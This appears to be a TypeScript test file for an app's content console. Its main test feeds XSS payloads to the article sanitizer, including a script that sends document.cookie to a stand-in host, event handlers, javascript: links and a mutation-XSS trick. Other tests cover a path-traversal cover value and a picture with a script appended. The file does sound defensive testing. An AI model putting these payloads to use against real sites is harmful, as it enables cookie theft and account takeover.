import fs from 'node:fs'
import path from 'node:path'
import { JSDOM } from 'jsdom'
import DOMPurify from 'dompurify'
import sharp from 'sharp'
import { describe, expect, it } from 'vitest'
import { markupSanitizer } from '@orvane/contract'
import { checkAuditChain } from '../src/console/audit.ts'
import { consoleDb } from '../src/console/repository.ts'
import { cleanArticleHtml } from '../src/content/sanitize.ts'
import { apiGet, dialects, useTestApp, type TestApp } from './support/app.ts'
import { consoleCall, signIn, type ConsoleClient } from './support/console.ts'

const HOUR = 3_600_000

/** The markup as a phone shows it: the app's cleaner over a fresh DOM of its own. */
const asTheAppShowsIt = markupSanitizer(() => DOMPurify(new JSDOM('').window as unknown as Window & typeof globalThis))

describe('what staff save is cleaned with the app\'s article allowlist', () => {
  it.each([
    ['a script with its text', '<p>活动<script>fetch("https://x.example/?c="+document.cookie)</script>说明</p>', '<p>活动说明</p>'],
    ['event handlers', '<p onclick="alert(1)">a</p><img src="/upload/content/a.jpg" onerror="alert(2)" onload="alert(3)">', '<p>a</p><img src="/upload/content/a.jpg">'],
    ['javascript: links, also with whitespace in the scheme', '<a href="javascript:alert(1)">点</a><a href=" java\tscript:alert(2)">我</a>',
      '<a target="_blank" rel="noopener noreferrer">点</a><a target="_blank" rel="noopener noreferrer">我</a>'],
    ['a data: link and a data: picture', '<a href="data:text/html,<script>alert(1)</script>">x</a><img src="data:image/svg+xml;base64,PHN2Zz4=">',
      '<a target="_blank" rel="noopener noreferrer">x</a>'],
    ['SVG with its script and handlers', '<svg onload="alert(1)"><script>alert(2)</script><a xlink:href="javascript:alert(3)">t</a></svg>正文', '正文'],
    ['style expressions and loads', '<p style="width: expression(alert(1)); color: red; background: url(javascript:alert(2))">a</p>', '<p style="color: red">a</p>'],
    ['a style that lays itself over the app', '<div style="position: fixed; inset: 0; z-index: 99999">a</div>', '<div>a</div>'],
    ['a style element', '<style>body{display:none}</style><p>a</p>', '<p>a</p>'],
    ['iframes, objects and forms', '<iframe src="https://x.example"></iframe><object data="x.swf"></object><form action="https://x.example"><input name="p"></form>ok', 'ok'],
    ['meta refresh and base', '<meta http-equiv="refresh" content="0;url=https://x.example"><base href="https://x.example/">ok', 'ok'],
    ['classes and ids that borrow the app\'s look', '<p class="van-overlay" id="app">a</p>', '<p>a</p>'],
    ['mutation-XSS through a closing noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', '<p></p>'],
  ])('%s', (_, hostile, stored) => {
    expect(cleanArticleHtml(hostile)).toBe(stored)
  })

  it.each([
    ['the editor\'s own output', '<h2>标题</h2><p>一<strong>二</strong><em>三</em><u>四</u></p><ul><li><p>a</p></li></ul><blockquote><p>引</p></blockquote>'],
    ['a picture and a link', '<p><img src="/upload/content/0123abcd.jpg" alt="封面"></p><p><a href="https://example.com/x" target="_blank" rel="noopener noreferrer">看</a></p>'],
    ['a table', '<table><tbody><tr><th colspan="2">时段</th></tr><tr><td>谷</td><td>0.30</td></tr></tbody></table>'],
  ])('keeps %s as the app shows it', (_, html) => {
    const stored = cleanArticleHtml(html)
    expect(stored).toBe(html)
    expect(asTheAppShowsIt(stored, { profile: 'article' })).toBe(stored)
  })
})

const article = (fields: Partial<Record<string, unknown>> = {}) => ({
  title: '新站开业', slot: 'hot', cover: '/upload/content/launch.png', content: '<p>欢迎</p>', listed: false,
  publishFrom: 0, publishUntil: null, publish: true, ...fields,
})

describe.each(dialects)('the content desk\'s articles (%s)', (dialect) => {
  const t = useTestApp(dialect)
  let editor: ConsoleClient
  const call = (method: 'GET' | 'POST', p: string, body?: unknown, query?: Record<string, string | number>) =>
    consoleCall(t().app, method, p, { as: editor, body, query })
  const serviceTab = async (app: TestApp) => (await apiGet(app.app, '/content/getServiceMessage')).data as Record<string, Array<{ id: number }>>
  const promotionList = async (app: TestApp) => ((await apiGet(app.app, '/content/getPromotionMessage')).data as Array<{ id: number }>).map((p) => p.id)

  it('publishes a scheduled article at its time and takes it down at its end, for the service tab, the article screen and 活动中心', async () => {
    editor = await signIn(t(), 'content')
    const now = t().clock.now()
    const made = await call('POST', '/content/articles', article({ title: '周末活动', publishFrom: now + HOUR, publishUntil: now + 3 * HOUR, listed: true, content: '<p onclick="x()">报名<script>1</script></p>' }))
    expect(made.status).toBe(200)
    expect(made.body).toMatchObject({ status: 'scheduled', version: 1, content: '<p>报名</p>', listed: true })
    const id = made.body.id
    const shown = async () => ({
      hot: (await serviceTab(t())).hot!.some((a) => a.id === id),
      article: (await apiGet(t().app, '/content/getContentById', { id })).result === 0,
      promotions: (await promotionList(t())).includes(id),
    })
    expect(await shown()).toEqual({ hot: false, article: false, promotions: false })
    t().clock.advance(HOUR)
    expect(await shown()).toEqual({ hot: true, article: true, promotions: true })
    expect((await apiGet(t().app, '/content/getContentById', { id })).data).toMatchObject({ title: '周末活动', content: '<p>报名</p>', publishTime: now + HOUR })
    t().clock.advance(2 * HOUR)
    expect(await shown()).toEqual({ hot: false, article: false, promotions: false })
    editor = await signIn(t(), 'content')
    expect((await call('GET', `/content/articles/${id}`)).body.status).toBe('ended')
  })

  it('keeps every version, refuses a save over a newer one, restores an old one and audits each step', async () => {
    editor = await signIn(t(), 'content')
    const { body: first } = await call('POST', '/content/articles', article({ title: '第一版' }))
    const second = await call('POST', `/content/articles/${first.id}`, { ...article({ title: '第二版' }), baseVersion: 1 })
    expect(second.body).toMatchObject({ title: '第二版', version: 2 })
    const stale = await call('POST', `/content/articles/${first.id}`, { ...article({ title: '旧页面的修改' }), baseVersion: 1 })
    expect(stale.status).toBe(409)
    const restored = await call('POST', `/content/articles/${first.id}/restore`, { version: 1, reason: '第二版写错了' })
    expect(restored.body).toMatchObject({ title: '第一版', version: 3 })
    const versions = await call('GET', `/content/articles/${first.id}/versions`)
    expect(versions.body.items.map((v: { version: number; title: string }) => [v.version, v.title])).toEqual([[2, '第二版'], [1, '第一版']])
    const audit = await consoleDb(t().ctx).selectFrom('console_audit').select(['action', 'reason']).where('object_type', '=', 'article').where('object_id', '=', String(first.id)).orderBy('seq').execute()
    expect(audit.map((a) => a.action)).toEqual(['content.articleCreate', 'content.articleSave', 'content.articleRestore'])
    expect(audit[2]!.reason).toContain('第二版写错了')
    expect((await checkAuditChain(consoleDb(t().ctx))).faults).toEqual([])
  })

  it('orders the carousel, whose first article is the start picture, and unpublishes with a reason', async () => {
    editor = await signIn(t(), 'content')
    const { body: made } = await call('POST', '/content/articles', article({ title: '新轮播', slot: 'top', cover: '/upload/content/gift.png' }))
    const before = (await serviceTab(t())).top!.map((a) => a.id)
    expect(before.at(-1)).toBe(made.id)
    expect((await call('POST', '/content/order', { slot: 'top', ids: [made.id] })).status).toBe(200)
    expect((await serviceTab(t())).top!.map((a) => a.id)).toEqual([made.id, ...before.slice(0, -1)])
    expect((await call('GET', `/content/articles/${made.id}`)).body.startPicture).toBe(true)
    expect((await call('POST', '/content/order', { slot: 'hot', ids: [made.id] })).status).toBe(400)

    expect((await call('POST', `/content/articles/${made.id}/unpublish`, { reason: '' })).status).toBe(400)
    const down = await call('POST', `/content/articles/${made.id}/unpublish`, { reason: '活动取消' })
    expect(down.body.status).toBe('unpublished')
    expect((await serviceTab(t())).top!.map((a) => a.id)).not.toContain(made.id)
  })

  it.each([
    ['a cover outside the uploads', { cover: 'https://x.example/a.png' }, 'cover'],
    ['a cover that climbs out', { cover: '/upload/../data/orvane.db.png' }, 'cover'],
    ['a carousel article without a cover', { slot: 'top', cover: '' }, 'cover'],
    ['an empty title', { title: '   ' }, 'title'],
    ['an end before the start', { publishFrom: 2_000, publishUntil: 1_000 }, 'publishUntil'],
  ])('refuses %s', async (_, fields, field) => {
    editor = await signIn(t(), 'content')
    const answer = await call('POST', '/content/articles', article(fields))
    expect(answer.status).toBe(400)
    expect(answer.body.error.field).toBe(field)
  })

  it.each([
    ['support', 403],
    ['auditor', 403],
    ['content', 200],
  ] as const)('lets %s read the articles: %i', async (role, status) => {
    const me = await signIn(t(), role)
    expect((await consoleCall(t().app, 'GET', '/content/articles', { as: me })).status).toBe(status)
  })

  it('stores an uploaded picture re-encoded as our own JPEG and refuses what is not a picture', async () => {
    editor = await signIn(t(), 'content')
    const png = await sharp({ create: { width: 40, height: 20, channels: 3, background: '#3080ff' } }).png().toBuffer()
    const trailing = Buffer.concat([png, Buffer.from('<script>alert(1)</script>')])
    const stored = await call('POST', '/content/pictures', { data: `data:image/png;base64,${trailing.toString('base64')}` })
    expect(stored.status).toBe(200)
    expect(stored.body).toMatchObject({ width: 40, height: 20 })
    expect(stored.body.path).toMatch(/^\/upload\/content\/[0-9a-f]{32}\.jpg$/)
    const bytes = fs.readFileSync(path.join(t().config.uploadDir, stored.body.path.replace('/upload/', '')))
    expect([...bytes.subarray(0, 3)]).toEqual([0xff, 0xd8, 0xff])
    expect(bytes.includes(Buffer.from('<script>'))).toBe(false)

    const svg = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>')
    for (const data of [svg.toString('base64'), 'not base64!', Buffer.from('GIF89a').toString('base64')]) {
      const refused = await call('POST', '/content/pictures', { data })
      expect(refused.status).toBe(400)
    }
  })

  it('previews markup as it will be stored', async () => {
    editor = await signIn(t(), 'content')
    const answer = await call('POST', '/content/preview', { content: '<h2>题</h2><img src="x" onerror="alert(1)"><iframe></iframe>' })
    expect(answer.body.html).toBe('<h2>题</h2><img src="x">')
  })
})
